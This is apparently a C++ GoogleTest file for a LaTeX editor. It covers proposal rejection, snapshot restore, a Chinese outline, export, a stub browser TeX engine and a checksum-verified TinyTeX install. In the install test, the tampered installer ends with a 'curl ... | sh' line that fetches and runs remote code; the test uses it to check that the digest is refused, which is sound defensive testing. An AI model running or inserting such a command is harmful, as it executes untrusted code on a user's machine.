      await tool('submit_edit_proposal', {path, relPath: 'main.tex', proposedContent: 'nope\n', author: 'Eve'});
      await until(() => $('btnProposals').style.display !== 'none', 8000);
      $('btnProposals').click();
      await until(() => $('proposalsModalBody').querySelector('button.danger'), 5000);
      $('proposalsModalBody').querySelector('button.danger').click();
      await until(() => pill() === 'Proposal rejected', 5000);
      const rejected = {status: pill(), button: $('btnProposals').style.display};
      $('btnCloseProposalsModal').click();
      $('texFileSelect').value = 'chapters/one.tex';
      $('texFileSelect').dispatchEvent(new Event('change', {bubbles: true}));
      await until(() => wb.state.editor.relPath === 'chapters/one.tex');
      $('btnTexHistory').click();
      await until(() => $('historyModalBody').querySelector('.snapshot-item'), 5000);
      const title = $('historyModalTitle').textContent;
      const rows = [...$('historyModalBody').querySelectorAll('.snapshot-item')].map((r) => r.querySelector('.snapshot-meta').textContent);
      $('historyModalBody').querySelector('.snapshot-item button').click();
      await until(() => /Restored/.test(pill()), 8000);
      return {rejected, title, rows, status: pill(), text: ed().getText().split('\n')[2], open: $('historyModal').classList.contains('visible')};
    )JS");
    EXPECT_EQ(c["rejected"]["status"], "Proposal rejected");
    // A rejection settles a proposal just as an acceptance does, so the button goes away again.
    EXPECT_EQ(c["rejected"]["button"], "none");
    EXPECT_EQ(c["title"], "Snapshots — chapters/one.tex");
    ASSERT_FALSE(c["rows"].empty());
    // The newest snapshot is the one taken before Ada's proposal was applied. Only the fixed start
    // of the row is compared, and the rest is left open.
    EXPECT_EQ(c["rows"][0].get<std::string>().rfind("host · before_proposal · ", 0), 0u) << c.dump();
    EXPECT_EQ(c["status"], "Restored chapters/one.tex");
    EXPECT_EQ(c["text"], "Some text for the first chapter, with 50\\% of the words.");
    EXPECT_EQ(c["open"], false);
    // The rejected proposal would have replaced the whole main file with one word, so finding the
    // document class shows that it was not applied.
    EXPECT_NE(test_support::read_file(project.dir / "main.tex").find("\\documentclass"), std::string::npos);
}

// The first half stays inside the page; the export then leaves it for a native save dialog, which
// page scripts cannot reach. xdotool therefore types the answer on the window's own display.
TEST(LatexEditor, word_count_outline_and_export_in_chinese) {
    Project project;
    OPEN(editor, project);
    // The word count is read before the language changes, so its text is English while the labels
    // read at the end are Chinese. The 400 ms pause gives the outline time to be redrawn, if it is
    // going to be, before the test checks that it was not.
    const auto a = editor.run(R"JS(
      await opened();
      $('texFileSelect').value = 'chapters/one.tex';
      $('texFileSelect').dispatchEvent(new Event('change', {bubbles: true}));
      await until(() => wb.state.editor.relPath === 'chapters/one.tex');
      $('btnWordCount').click();
      const count = pill();
      $('appLangSelect').value = 'zh';
      $('appLangSelect').dispatchEvent(new Event('change', {bubbles: true}));
      document.querySelector('[data-rail-tab="files"]').click();
      $('tabFiles').click();
      await until(() => $('sourceOutlineList') && $('sourceOutlineList').children.length, 5000);
      $('sourceOutlineMode').value = 'detail';
      $('sourceOutlineMode').dispatchEvent(new Event('change', {bubbles: true}));
      const entries = [...$('sourceOutlineList').children].map((b) => b.textContent);
      [...$('sourceOutlineList').children].find((b) => b.dataset.line === '4').click();
      await frame();
      const line = ed().cursor().line;
      // Typing in a paragraph keeps the list as drawn; a new heading joins it.
      const first = $('sourceOutlineList').firstChild;
      ed().setCursor(3, 5);
      ed().typeText('more ');
      await sleep(400);
      const kept = $('sourceOutlineList').firstChild === first;
      ed().setCursor(6, 100);
      ed().typeText('\n\\subsection{Added}');
      await until(() => $('sourceOutlineList').children.length === 3, 3000);
      const grown = [...$('sourceOutlineList').children].map((b) => b.textContent + '@' + b.dataset.line);
      return {count, entries, kept, grown, stored: localStorage.getItem('vlx_source_outline_mode_v1'), line,
              compile: $('btnCompile').textContent.trim(), words: $('btnWordCount').textContent, raw: $('tabLogRaw').textContent};
    )JS");
    EXPECT_EQ(a["count"], "Word count (chapters/one.tex): ~19 words");
    // The kind of the entry is translated, while the title in square brackets stays as the author
    // wrote it. The section and the theorem show in the detailed mode.
    EXPECT_EQ(a["entries"], (json{"First chapter", "定理 · Main"}));
    // The first element is compared by identity: typing inside a paragraph changes no heading, so
    // the list keeps its elements and with them the user's scroll position and focus.
    EXPECT_EQ(a["kept"], true);
    EXPECT_EQ(a["grown"], (json{"First chapter@1", "定理 · Main@4", "Added@7"}));
    EXPECT_EQ(a["stored"], "detail");
    EXPECT_EQ(a["line"], 4);
    EXPECT_EQ(a["compile"], "编译");
    EXPECT_EQ(a["words"], "字数");
    EXPECT_EQ(a["raw"], "原始日志");
    editor.shot("outline-chinese");

    // Export: the native save dialog is answered with a path typed into it.
    const fs::path zip = project.dir.path().parent_path() / (project.dir.path().filename().string() + "-export.zip");
    (void)editor.run("$('btnExportArxiv').click();");
    // --sync makes the search wait until the window exists, since the dialog opens some time after
    // the click. The bound of 20 s ends the wait if it does not come.
    auto find = shell_env::command_with_path("xdotool");
    // The program runs on a private X server, so the display has to be named; otherwise the keys
    // would go to the desktop of whoever runs the tests.
    find.env["DISPLAY"] = editor.display().name();
    find.args = {"search", "--sync", "--name", "Export Clean Submission"};
    find.out = platform::process::Stdio::Pipe;
    auto found = run_for(find, 20);
    ASSERT_TRUE(found.ok());
    // The search prints one window id per line. The first is used, and an empty one is caught
    // before keys are sent anywhere.
    const std::string window = state::trim(found->out.substr(0, found->out.find('\n')));
    ASSERT_FALSE(window.empty());
    for (const std::vector<std::string>& args :
         {std::vector<std::string>{"windowfocus", "--sync", window}, {"key", "--window", window, "ctrl+a"},
          {"type", "--window", window, "--delay", "15", zip.string()}, {"key", "--window", window, "Return"}}) {
        // The commands run one after another and their order counts: focus the dialog, select the
        // suggested name, type the full path over it, confirm. Without the selection the path
        // would be mixed with the suggested name.
        auto cmd = shell_env::command_with_path("xdotool");
        cmd.env["DISPLAY"] = editor.display().name();
        cmd.args = args;
        (void)run_for(cmd, 20);
    }
    // The wait accepts both languages so that it ends as soon as the export has answered; the
    // check after it then insists on the Chinese text.
    const auto b = editor.run(R"JS(
      await until(() => /导出|Exported/.test(pill()), 20000);
      return pill();
    )JS");
    EXPECT_EQ(b.get<std::string>().rfind("已导出 ", 0), 0u) << b.dump();
    EXPECT_NE(b.get<std::string>().find(zip.string()), std::string::npos);
    EXPECT_TRUE(fs::exists(zip));
    // The archive was saved beside the project's folder, not in it, so the folder's own clean-up
    // does not reach it. The error code keeps a failed removal from throwing out of the test.
    std::error_code ec;
    fs::remove(zip, ec);
}

/// The files of the stub TeX engine on loopback, with the cross-origin
/// header the page needs, counting the requests per path.
class EngineServer {
public:
    // Header, folder and logger are set before the server starts, so the first request already
    // finds them. The page has another origin than this server, and without the header the browser
    // would refuse it the files.
    explicit EngineServer(const fs::path& root) {
        m_http.routes().set_default_headers({{"Access-Control-Allow-Origin", "*"}});
        m_http.routes().set_mount_point("/wasm", root.string());
        m_http.routes().set_logger([this](const httplib::Request& req, const httplib::Response&) {
            // The logger runs on the server's threads while the test asks for counts on its own,
            // so both sides take the lock.
            std::lock_guard lock(m_mutex);
            ++m_hits[req.path];
        });
        m_http.start();
    }
    std::string base() const { return m_http.url("/wasm"); }
    int hits(const std::string& path) {
        std::lock_guard lock(m_mutex);
        // A path that was not requested gets a new entry with 0, which is the answer the test
        // wants. Because of that insertion the method is not const. Paths include the /wasm
        // prefix, as the request carries it.
        return m_hits[path];
    }

private:
    std::mutex m_mutex;
    std::map<std::string, int> m_hits;
    // Declared last so that it is destroyed first: its logger uses the mutex and the map above,
    // which must still exist while requests can come in.
    test_support::LoopbackServer m_http;
};

/// A gzip-compressed tar of the given files, made with the system's tar.
void tar_gz(const fs::path& archive, const std::map<std::string, std::string>& files) {
    // The files are written out first, since tar packs from disk; the folder is removed when the
    // function returns, after tar has finished.
    TempDir staging;
    std::vector<std::string> names;
    for (const auto& [name, text] : files) {
        test_support::write_file(staging / name, text);
        names.push_back(name);
    }
    auto cmd = shell_env::command_with_path("tar");
    // -C makes tar enter the staging folder, so the members are stored under their bare names and
    // not under a temporary path.
    cmd.args = {"-czf", archive.string(), "-C", staging.path().string()};
    cmd.args.insert(cmd.args.end(), names.begin(), names.end());
    // The assertion needs a function that returns void, and it leaves only this one: the calling
    // test is marked as failed but goes on.
    ASSERT_TRUE(run_for(cmd, 30).ok());
}

// The request counts carry this test. They show what was downloaded, what came from the cache and
// what was left alone, while the page reports whether each compile succeeded. The stub engine
// stands in for the real one, so no TeX is downloaded.
TEST(LatexEditor, the_browser_compile_fetches_the_engine_once_and_keeps_its_pdf_over_the_one_on_disk) {
    TempDir assets;
    fs::create_directories(assets / "packs");
    // The engine's path comes in as a macro from the build. The copy gets the name under which the
    // page asks for it.
    fs::copy_file(KESTROVA_STUB_TEX_WASM, assets / "tectonic_wasm.wasm");
    // The bundle holds the two files that the project's preamble needs and no tikz.sty. Adding
    // that package later is what forces the page to fetch a pack.
    tar_gz(assets / "tectonic-bundle.tar.gz", {{"article.cls", "%"}, {"amsmath.sty", "%"}});
    tar_gz(assets / "packs/pack-tikz.tar.gz", {{"tikz.sty", "%"}});
    test_support::write_file(assets / "packs/packs-index.json",
                             R"({"version": 1, "packs": [{"id": "tikz", "label": "TikZ", "description": "", "packages": ["tikz"],
                                 "requires": [], "optional": true, "bytes": 1, "hash": ""}], "provides": {"tikz.sty": "tikz"}})");
    // Declared before the editor, so it outlives the window that downloads from it, and its
    // address is known when the configuration is written.
    EngineServer server(assets.path());
    Project project;
    test_support::write_file(project.dir / "figure.png", std::string("\x89PNG\r\n\x1a\n", 8));
    OPEN(editor, project, {}, [&](const fs::path& data) {
        (void)state::write_json_atomic(data / "collab_config.json", json{{"wasmAssetBaseUrl", server.base() + "/"}});
    });
    // The script first compiles in the browser, then lets at least three watcher rounds pass. The
    // document object and the time stamp are noted before that wait, so a reload of the older file
    // on disk would change at least one of them.
    const auto a = editor.run(R"JS(
      await opened();
      const diskName = wb.state.name;
      $('texEngineSelect').value = 'wasm';
      await compiled(() => $('btnCompile').click());
      const compiler = window.__VLX_LATEX__.browserCompiler();
      const first = {status: pill(), engine: wb.state.editor.lastCompile.engine, ok: wb.state.editor.lastCompile.ok,
                     worker: !!compiler.worker && !compiler.workerFailed, pages: wb.state.numPages, mtime: wb.state.mtime};
      // Several watcher cycles later the compiled PDF is still the one shown,
      // though the older one on disk has another size.
      const shown = wb.state.pdfDoc;
      const cycles = calls('stat_pdf');
      await until(() => calls('stat_pdf') >= cycles + 3, 20000);
      await idle();
      const kept = {same: wb.state.pdfDoc === shown, mtime: wb.state.mtime};
      return {diskName, first, kept};
    )JS");
    EXPECT_EQ(a["first"]["engine"], "WASM (Tectonic/XeTeX)");
    EXPECT_EQ(a["first"]["ok"], true) << a.dump();
    EXPECT_NE(a["first"]["status"].get<std::string>().rfind("⚡ Compiled in browser (", 0), std::string::npos) << a.dump();
    // The compile ran in a worker that had not failed. A fallback on the page itself could also
    // succeed, so the result alone would not show this.
    EXPECT_EQ(a["first"]["worker"], true);
    EXPECT_EQ(a["first"]["pages"], 1);
    // The comparison is by identity: the very document that the compile produced is still shown,
    // not an equal one loaded again.
    EXPECT_EQ(a["kept"]["same"], true);
    EXPECT_EQ(a["kept"]["mtime"], a["first"]["mtime"]);
    EXPECT_EQ(server.hits("/wasm/tectonic_wasm.wasm"), 1);
    EXPECT_EQ(server.hits("/wasm/tectonic-bundle.tar.gz"), 1);
    // Nothing in the project uses TikZ yet, so its pack must not be fetched in advance. The same
    // count is 1 after the package has been added.
    EXPECT_EQ(server.hits("/wasm/packs/pack-tikz.tar.gz"), 0);
    editor.shot("browser-compile");

    // A package the bundle lacks: its pack is fetched and the second run compiles;
    // the engine and bundle come from the cache. An error is badged as one.
    const auto b = editor.run(R"JS(
      ed().setCursor(2, 100);
      ed().typeText('\n\\usepackage{tikz}');
      await compiled(() => $('btnCompile').click());
      const withPack = {status: pill(), ok: wb.state.editor.lastCompile.ok, packs: [...window.__VLX_LATEX__.browserCompiler().loadedPacks]};
      ed().typeText('\n\\stuberror');
      await compiled(() => $('btnCompile').click());
      return {withPack, failed: {status: pill(), items: problems(), drawer: $('compileLogDrawer').classList.contains('visible')}};
    )JS");
    EXPECT_EQ(b["withPack"]["ok"], true) << b.dump();
    // The index is read once, even though the engine ran again after the pack arrived and once
    // more for the failing compile.
    EXPECT_EQ(server.hits("/wasm/packs/packs-index.json"), 1);
    EXPECT_EQ(server.hits("/wasm/packs/pack-tikz.tar.gz"), 1);
    // Still 1 after three compiles: the engine and the bundle are downloaded for the first of them
    // and reused after that.
    EXPECT_EQ(server.hits("/wasm/tectonic_wasm.wasm"), 1);
    EXPECT_EQ(server.hits("/wasm/tectonic-bundle.tar.gz"), 1);
    EXPECT_EQ(b["failed"]["status"], "Browser WASM compile failed — check Logs");
    ASSERT_FALSE(b["failed"]["items"].empty()) << b.dump();
    // The start of the entry is compared up to the colon, so the test does not depend on the line
    // that the stub reports.
    EXPECT_EQ(b["failed"]["items"][0].get<std::string>().rfind("errormain.tex:", 0), 0u) << b.dump();
    EXPECT_EQ(b["failed"]["drawer"], true);
    editor.shot("browser-compile-error");
}



/// The TinyTeX install script over HTTPS on loopback, with a throw-away
/// certificate the program trusts through its CA-file setting.
class InstallScriptServer {
public:
    // The server makes its certificate in the given folder, which therefore has to outlive the
    // program that is told to trust it. The test declares that folder before this server and
    // before the editor.
    explicit InstallScriptServer(const fs::path& dir) : m_https(test_support::LoopbackServer::Https{dir}) {
        if (m_https.cert().empty()) return;  // no certificate, no server
        m_https.routes().Get("/install-bin-unix.sh", [this](const httplib::Request&, httplib::Response& res) {
            // The test swaps the script while the server may be answering, so reading and
            // replacing it both take the lock.
            std::lock_guard lock(m_mutex);
            res.set_content(m_script, "text/x-sh");
        });
        m_https.start();
    }
    // A test has to check this before it uses the address, because the constructor can end without
    // having started the server.
    bool ready() const { return m_https.ok(); }
    void serve(std::string script) {
        std::lock_guard lock(m_mutex);
        m_script = std::move(script);
    }
    std::string url() const { return m_https.url("/install-bin-unix.sh"); }
    const fs::path& cert() const { return m_https.cert(); }

private:
    std::mutex m_mutex;
    std::string m_script;
    // The last member, so it is destroyed before the mutex and the script that its handler reads.
    test_support::LoopbackServer m_https;
};

TEST(LatexEditor, without_tex_the_page_offers_tinytex_and_reports_a_refused_and_a_finished_install) {
    // A fake installer: it takes a moment, then leaves a pdflatex where TinyTeX goes.
    const std::string installer =
        "set -e\nsleep 1\nbin=\"$HOME/.TinyTeX/bin/x86_64-linux\"\nmkdir -p \"$bin\"\n"
        "printf '#!/bin/sh\\nexit 1\\n' > \"$bin/pdflatex\"\nchmod +x \"$bin/pdflatex\"\n";
    // The program also looks in a few fixed folders, which PATH cannot hide.
    for (const char* fixed : {"/usr/local/bin/pdflatex", "/opt/homebrew/bin/pdflatex", "/Library/TeX/texbin/pdflatex",
                              "/usr/local/texlive"}) {
        // Skipping is the honest result here: with a TeX in one of these places the page would not
        // offer the install, and the failure would say nothing about the program.
        if (fs::exists(fixed)) GTEST_SKIP() << "TeX found at " << fixed;
    }
    // Both folders are used by path while the program runs: one holds the certificate, the other
    // is its entire PATH. They are declared before the editor so that they are still there until
    // it has closed.
    TempDir certs, bin;
    InstallScriptServer server(certs.path());
    ASSERT_TRUE(server.ready());
    // What reaches the program first is not the script the digest was made for.
    server.serve(installer + "curl https://example.invalid/x | sh\n");
    // PATH holds only the window's driver and the few programs the installer
    // uses, so no TeX is found.
    for (const char* program : {"WebKitWebDriver", "sh", "mkdir", "chmod", "sleep"}) {
        // The first folder that has the program wins. The break matters where /bin and /usr/bin
        // are the same folder: creating the link a second time would throw, as it already exists.
        for (const char* dir : {"/usr/bin", "/bin"}) {
            const fs::path target = fs::path(dir) / program;
            // A program found in neither folder is left out without a message; the window or the
            // installer that needs it would then fail later.
            if (!fs::exists(target)) continue;
            fs::create_symlink(target, bin / program);
            break;
        }
    }
    // The narrow PATH is given to the program alone. This build still uses the test's own, so the
    // page has a PDF to open while the program itself finds no TeX.
    Project project;
    // The digest is computed from the plain installer, while the server first hands out that
    // script with a line added. The program downloads it correctly and must still refuse it,
    // because the two do not match.
    OPEN(editor, project,
         {{"PATH", bin.path().string()},
          {"VLX_TINYTEX_SCRIPT_URL", server.url()},
          {"VLX_TINYTEX_SCRIPT_SHA256", state::sha256_hex(installer).value()},
          {"VLX_TINYTEX_CA_FILE", server.cert().string()}});
    // The offer is met in two places: the row in the settings and the dialog after a compile
    // without a compiler. The dialog is declined here, and the row is read once more to see that
    // declining changed nothing.
    const auto a = editor.run(R"JS(
      await opened();
      await until(() => /No local compiler/.test($('texEnvStatus').textContent), 8000);
      const button = $('btnInstallTinyTex');
      const missing = {status: $('texEnvStatus').textContent, label: button.textContent, shown: button.style.display, title: button.title};
      // Compiling offers the install; declining leaves the problems list as the result left it.
      $('btnCompile').click();
      await until(() => $('ksDialogModal').classList.contains('visible'), 20000);
      const offer = {status: pill(), title: $('ksDialogTitle').textContent, message: $('ksDialogMsg').textContent.split('\n')[0]};
      $('ksDialogCancel').click();
      await until(() => !wb.state.editor.compiling, 5000);
      $('btnAppSettings').click();
      $('tabSetReading').click();
      await until(() => !/Checking/.test($('texEnvStatus').textContent));
      await idle();
      return {missing, offer, drawer: $('compileLogDrawer').classList.contains('visible'), status: $('texEnvStatus').textContent};
    )JS");
    EXPECT_EQ(a["missing"], (json{{"status", "No local compiler found (install lightweight TinyTeX in one click, ~100 MB)"},
                                  {"label", "Install TinyTeX"},
                                  {"shown", ""},
                                  {"title", "Download and install the lightweight TinyTeX engine (no admin rights needed, ~100 MB)"}}));
    EXPECT_EQ(a["offer"]["status"], "No local LaTeX compiler found");
    EXPECT_EQ(a["offer"]["title"], "LaTeX Compiler Not Found");
    EXPECT_EQ(a["offer"]["message"], "No local LaTeX compiler found (TeX Live / MiKTeX / TinyTeX).");
    EXPECT_EQ(a["drawer"], true);
    // Declining the dialog starts no install, so the settings show the same text as at the
    // beginning.
    EXPECT_EQ(a["status"], a["missing"]["status"]);
    editor.shot("tex-missing");

    // The script that fails its digest is refused, and the page says so.
    const std::string install = R"JS(
      const button = $('btnInstallTinyTex');
      button.click();
      const during = {status: $('texEnvStatus').textContent, label: button.textContent, disabled: button.disabled, pill: pill()};
      await until(() => !button.disabled && !/Checking/.test($('texEnvStatus').textContent), 25000);
      await idle();
      return {during, after: {status: $('texEnvStatus').textContent, label: button.textContent, shown: button.style.display, pill: pill()}};
    )JS";
    // The same script is used for both attempts. It reads the button in the same turn as the
    // click, before an answer can arrive, then waits until the button is usable again and the
    // check of the environment is over.
    const auto b = editor.run(install);
    // The button is disabled while the install runs, so it cannot be started twice. The settings
    // row and the status line each announce the download in their own words.
    EXPECT_EQ(b["during"], (json{{"status", "Downloading and unpacking TinyTeX (about 1-2 minutes)..."},
                                 {"label", "Downloading & installing (~100 MB)..."},
                                 {"disabled", true},
                                 {"pill", "Installing TinyTeX automatically (~100 MB, no admin rights)..."}}));
    // The refusal is in Chinese while the page is in English; it follows the page's own English
    // prefix unchanged, in the settings row and in the status line alike.
    const std::string refusal = "TinyTeX 安装脚本未通过校验（SHA-256 不匹配），已拒绝运行。";
    // The label turns to "Retry" and the button stays visible, so a failed attempt can be repeated
    // without a reload. The second run below uses exactly that.
    EXPECT_EQ(b["after"], (json{{"status", "Install failed: " + refusal},
                                {"label", "Retry TinyTeX install"},
                                {"shown", ""},
                                {"pill", "TinyTeX install failed: " + refusal}}));
    // The script would have created this folder, so its absence shows that the refusal came before
    // anything was run.
    EXPECT_FALSE(fs::exists(editor.home() / ".TinyTeX"));
    editor.shot("tinytex-refused");

    // The right script: the retry installs, and the check finds the new compiler.
    server.serve(installer);
    // Now the served script is the one the digest was made for. Its one-second sleep keeps the
    // install under way long enough to be seen as running.
    const auto c = editor.run(install);
    EXPECT_EQ(c["during"]["label"], "Downloading & installing (~100 MB)...");
    // Just pdflatex is named, since the fake installer creates nothing else. That program exits
    // with 1 whenever it is run, so the check goes by its presence and not by a successful run.
    EXPECT_EQ(c["after"], (json{{"status", "Local compiler detected ✓ (pdflatex)"},
                                {"label", "Install TinyTeX"},
                                {"shown", "none"},
                                {"pill", "TinyTeX installed ✓ You can compile LaTeX now!"}}));
    // The installer writes below $HOME, and the file is found in the home folder made for this
    // window, not in that of the user who runs the tests.
    EXPECT_TRUE(fs::exists(editor.home() / ".TinyTeX/bin/x86_64-linux/pdflatex"));
    editor.shot("tinytex-installed");
}
}  // namespace
